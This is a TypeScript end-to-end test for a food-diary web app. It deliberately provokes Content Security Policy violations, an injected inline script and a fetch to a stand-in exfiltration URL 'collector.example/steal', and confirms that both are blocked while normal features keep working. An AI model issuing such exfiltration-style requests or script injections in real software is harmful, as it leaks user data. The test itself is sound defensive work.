/*
 * Provokes two breaches of the page's Content Security Policy on purpose, then uses the app
 * normally and expects no further ones. A listener installed before the page loads collects the
 * violations in a global array, and the test reads that array from outside. The two provoked
 * entries show that the listener works, so the unchanged count of two after search, backup and
 * photo log carries weight.
 */
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { SATURDAY_MORNING, logFood, tile } from './diary-steps';
import { cardNames, choosePhoto, testJpeg } from './photo-steps';
import { appSessionsPerTest } from './support/app';
import { waitForAutomaticBackup } from './support/backups';
import { finishOnboardingAt } from './support/onboarding';

interface Violation {
  readonly directive: string;
  readonly blocked: string;
}

/** Records every Content-Security-Policy violation of the page from its first script on. */
async function recordViolations(page: Page): Promise<() => Promise<Violation[]>> {
  // An init script runs in documents loaded after it is added, ahead of their own scripts. It must
  // therefore be registered before the load that is to be watched. Every load starts a new list,
  // so a reload in the middle of a test would lose the earlier entries.
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (globalThis as { cspViolations?: unknown }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }));
  });
  // Copies the array out of the page at the moment of the call; a page where the listener never
  // ran gives an empty list.
  return () => page.evaluate(() => [...((globalThis as { cspViolations?: Violation[] }).cspViolations ?? [])]);
}

describe('the content security policy', () => {
  const app = appSessionsPerTest();

  it('refuses an inline script and a connection to another host, while search, the photo log and backups work under it', async () => {
    const { page } = await app.open();
    const violations = await recordViolations(page);
    await finishOnboardingAt(page, SATURDAY_MORNING);

    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'globalThis.injectedRan = true';
      document.head.append(script);
      // Gives the browser a moment to run the script, if it were going to, and to report the
      // violation, which arrives as an event of its own.
      await new Promise((resolve) => setTimeout(resolve, 50));
      return (globalThis as { injectedRan?: boolean }).injectedRan === true;
    });
    expect(ran).toBe(false);
    // A request stopped by the policy rejects like a network error, so both outcomes are turned
    // into a boolean here. The violation list below tells that the policy was the cause.
    const reached = await page.evaluate(() => fetch('https://collector.example/steal').then(() => true, () => false));
    expect(reached).toBe(false);
    expect(await violations()).toEqual([
      { directive: 'script-src-elem', blocked: 'inline' },
      { directive: 'connect-src', blocked: 'https://collector.example/steal' },
    ]);

    // Search (the built-in foods and the catalogue in the worker) and the daily backup.
    await logFood(page, 'banana', 'Banana', 120, 'Breakfast');
    await tile(page, 'Banana').waitFor();
    await waitForAutomaticBackup(page);

    // The photo log: a picked photo shown from a blob, encoded in a worker, estimated offline.
    await page.getByRole('tab', { name: 'Diary' }).tap();
    await page.locator('#diary-screen').getByRole('button', { name: 'Photo log' }).tap();
    const screen = page.locator('#photo-log-screen');
    await choosePhoto(page, 'Choose from gallery', await testJpeg(page));
    // The blank lines at the end must not become cards: two ingredients are typed, and the third
    // card expected below is the cooking oil.
    await screen.locator('#photo-known-ingredients textarea').fill('egg\ntoast\n\n');
    await screen.getByRole('button', { name: 'Analyze photo' }).tap();
    await expect.poll(() => cardNames(page), { timeout: 20_000 }).toEqual(['egg', 'toast', 'cooking oil']);

    // Nothing the app itself does was refused.
    expect((await violations()).length).toBe(2);
  });
});
